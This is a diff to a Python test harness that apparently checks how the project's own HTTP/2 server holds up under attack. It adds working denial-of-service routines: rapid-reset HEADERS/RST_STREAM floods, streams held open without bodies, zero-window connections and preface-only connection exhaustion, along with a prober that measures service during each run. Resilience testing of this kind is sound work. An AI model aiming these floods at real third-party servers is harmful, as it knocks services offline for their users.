@@ -7,9 +7,9 @@ normal call on a new connection is still answered (and how fast).
     scripts/front_attack.py --port P --pid PID [ATTACK ...]
 
 Attacks (all by default): idle, idle-preface, cap, unopened-data,
-opened-data, padding-unread, continuation, nproc (the last only reports; the
-server must have been started under the process limit, see
-scripts/attack-front).
+opened-data, padding-unread, continuation, rapid-reset, bodiless,
+zero-window, preface-cap, nproc (the last only reports; the server must have
+been started under the process limit, see scripts/attack-front).
 """
 
 import argparse
@@ -19,6 +19,7 @@ import select
 import socket
 import struct
 import sys
+import threading
 import time
 
 PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
@@ -375,6 +376,198 @@ def attack_continuation(port, server, megabytes):
                             f"{megabytes} MB of CONTINUATION after HEADERS without END_HEADERS")
 
 
+class Prober:
+    """A normal call on a new connection every `interval` seconds while an
+    attack runs: how many failed and the slowest answer."""
+
+    def __init__(self, port, interval=1.0):
+        self.port, self.interval = port, interval
+        self.times, self.failed = [], 0
+        self.stop = threading.Event()
+        self.thread = threading.Thread(target=self._run, daemon=True)
+        self.thread.start()
+
+    def _run(self):
+        while not self.stop.is_set():
+            t = timed_call(self.port)
+            if t is None:
+                self.failed += 1
+            else:
+                self.times.append(t)
+            self.stop.wait(self.interval)
+
+    def finish(self):
+        self.stop.set()
+        self.thread.join()
+        slowest = max(self.times) if self.times else float("nan")
+        return {"probes": len(self.times) + self.failed, "probes failed": self.failed,
+                "slowest probe": f"{slowest:.3f} s"}
+
+
+def log_lines(log, needle):
+    if not log:
+        return "n/a"
+    try:
+        with open(log, errors="replace") as f:
+            return sum(1 for line in f if needle in line)
+    except OSError:
+        return "n/a"
+
+
+def drain(sock):
+    """Reads and drops what the server sent; False once it closed."""
+    try:
+        while True:
+            data = sock.recv(65536)
+            if not data:
+                return False
+    except BlockingIOError:
+        return True
+    except OSError:
+        return False
+
+
+def goaway_code(buf):
+    at = 0
+    while at + 9 <= len(buf):
+        length = int.from_bytes(buf[at:at + 3], "big")
+        if buf[at + 3] == GOAWAY and length >= 8 and at + 9 + length <= len(buf):
+            return int.from_bytes(buf[at + 13:at + 17], "big")
+        at += 9 + length
+    return None
+
+
+def attack_rapid_reset(port, server, log, connections=20, pairs=25_000):
+    """Each connection sends HEADERS and an empty message of a real call, then
+    resets it at once, `pairs` times, reading (and dropping) what comes."""
+    before = snapshot(server)
+    warn_before = log_lines(log, "rapid reset")
+    prober = Prober(port)
+    closed = [0]
+    lock = threading.Lock()
+
+    def one():
+        s = connect(port)
+        s.sendall(PREFACE + frame(SETTINGS, 0, 0))
+        s.setblocking(False)
+        headers = request_headers("PlanRoute")
+        stream = 1
+        sent = 0
+        alive = True
+        while sent < pairs and alive:
+            batch = []
+            for _ in range(min(250, pairs - sent)):
+                batch.append(frame(HEADERS, END_HEADERS, stream, headers) +
+                             frame(DATA, END_STREAM, stream, b"\x00\x00\x00\x00\x00") +
+                             frame(RST_STREAM, 0, stream, struct.pack(">I", 8)))
+                stream += 2
+                sent += 1
+            view = memoryview(b"".join(batch))
+            while view and alive:
+                try:
+                    view = view[s.send(view):]
+                except BlockingIOError:
+                    alive = drain(s)
+                    wait_for(s, select.POLLOUT | select.POLLIN, 0.05)
+                except OSError:
+                    alive = False
+            alive = alive and drain(s)
+        if not alive:
+            with lock:
+                closed[0] += 1
+        s.close()
+
+    start = time.monotonic()
+    threads = [threading.Thread(target=one) for _ in range(connections)]
+    for t in threads:
+        t.start()
+    for t in threads:
+        t.join()
+    spent = time.monotonic() - start
+    time.sleep(5.0)
+    extra = {"sent for": f"{spent:.1f} s", "connections closed": closed[0],
+             "WARN lines": (log_lines(log, "rapid reset") - warn_before) if log else "n/a"}
+    extra.update(prober.finish())
+    report(f"rapid reset: {connections} connections x {pairs} HEADERS+RST_STREAM pairs", server, before, extra)
+    return prober.failed == 0
+
+
+def attack_bodiless(port, server, connections=20, streams=100, hold_s=15.0):
+    """Connections that open streams and never send their bodies, while
+    another client calls."""
+    before = snapshot(server)
+    prober = Prober(port, 0.5)
+    socks = []
+    headers = request_headers("PlanRoute")
+    for _ in range(connections):
+        s = connect(port)
+        s.sendall(PREFACE + frame(SETTINGS, 0, 0) +
+                  b"".join(frame(HEADERS, END_HEADERS, 2 * i + 1, headers) for i in range(streams)))
+        s.setblocking(False)
+        socks.append(s)
+    time.sleep(hold_s)
+    closed = sum(1 for s in socks if not drain(s))
+    extra = {"held for": f"{hold_s:.0f} s", "attacking connections closed": closed}
+    extra.update(prober.finish())
+    report(f"{connections} connections x {streams} streams without a body", server, before, extra)
+    close_all(socks)
+    return prober.failed == 0
+
+
+def attack_zero_window(port, server, connections=5, calls=3000):
+    """Connections that give the server no window (SETTINGS_INITIAL_WINDOW_SIZE
+    0, never acknowledging the server's settings) and make calls."""
+    before = snapshot(server)
+    prober = Prober(port)
+    socks = []
+    refused = 0
+    headers = request_headers("StopNavigation")
+    for _ in range(connections):
+        s = connect(port)
+        out = [PREFACE, frame(SETTINGS, 0, 0, struct.pack(">HI", 4, 0))]
+        for i in range(calls):
+            out.append(frame(HEADERS, END_HEADERS, 2 * i + 1, headers) +
+                       frame(DATA, END_STREAM, 2 * i + 1, b"\x00\x00\x00\x00\x00"))
+        send_until_stuck(s, [b"".join(out)], idle_s=1.0)
+        socks.append(s)
+    time.sleep(3.0)
+    for s in socks:
+        buf = b""
+        try:
+            while True:
+                data = s.recv(65536)
+                if not data:
+                    break
+                buf += data
+        except (BlockingIOError, OSError):
+            pass
+        refused += buf.count(bytes([RST_STREAM, 0])) if buf else 0
+    during = snapshot(server)
+    extra = {"RSS while open": f"{during['rss']:.1f} MiB", "RST_STREAM frames seen (about)": refused}
+    extra.update(prober.finish())
+    report(f"{connections} zero-window connections x {calls} calls", server, before, extra)
+    close_all(socks)
+    return prober.failed == 0
+
+
+def attack_preface_cap(port, server, count):
+    """Preface-only connections up to (and beyond) the cap, then a new client."""
+    before = snapshot(server)
+    socks = []
+    for _ in range(count):
+        s = connect(port)
+        s.sendall(PREFACE + frame(SETTINGS, 0, 0))
+        socks.append(s)
+    time.sleep(1.0)
+    call = timed_call(port)
+    time.sleep(0.5)
+    closed = sum(1 for s in socks if closed_by_server(s, 0.01))
+    report(f"{count} preface-only connections", server, before,
+           {"call on a new connection": call_text(call), "of them closed to make room": closed})
+    close_all(socks)
+    return call is not None
+
+
 def main():
     parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
     parser.add_argument("--port", type=int, required=True)
@@ -382,6 +575,8 @@ def main():
     parser.add_argument("--idle", type=int, default=3000)
     parser.add_argument("--cap-extra", type=int, default=0,
                         help="connections opened beyond the cap in the cap attack (0: skip)")
+    parser.add_argument("--log", default="", help="the server's log, for counting its WARN lines")
+    parser.add_argument("--preface-cap", type=int, default=300, help="connections of the preface-cap attack")
     parser.add_argument("attacks", nargs="*")
     args = parser.parse_args()
     server = Server(args.pid)
@@ -406,6 +601,14 @@ def main():
             ok &= attack_padding_unread(args.port, server, 33)
         elif attack == "continuation":
             ok &= attack_continuation(args.port, server, 200)
+        elif attack == "rapid-reset":
+            ok &= attack_rapid_reset(args.port, server, args.log)
+        elif attack == "bodiless":
+            ok &= attack_bodiless(args.port, server)
+        elif attack == "zero-window":
+            ok &= attack_zero_window(args.port, server)
+        elif attack == "preface-cap":
+            ok &= attack_preface_cap(args.port, server, args.preface_cap)
         else:
             parser.error(f"unknown attack {attack}")
         if not server.alive():
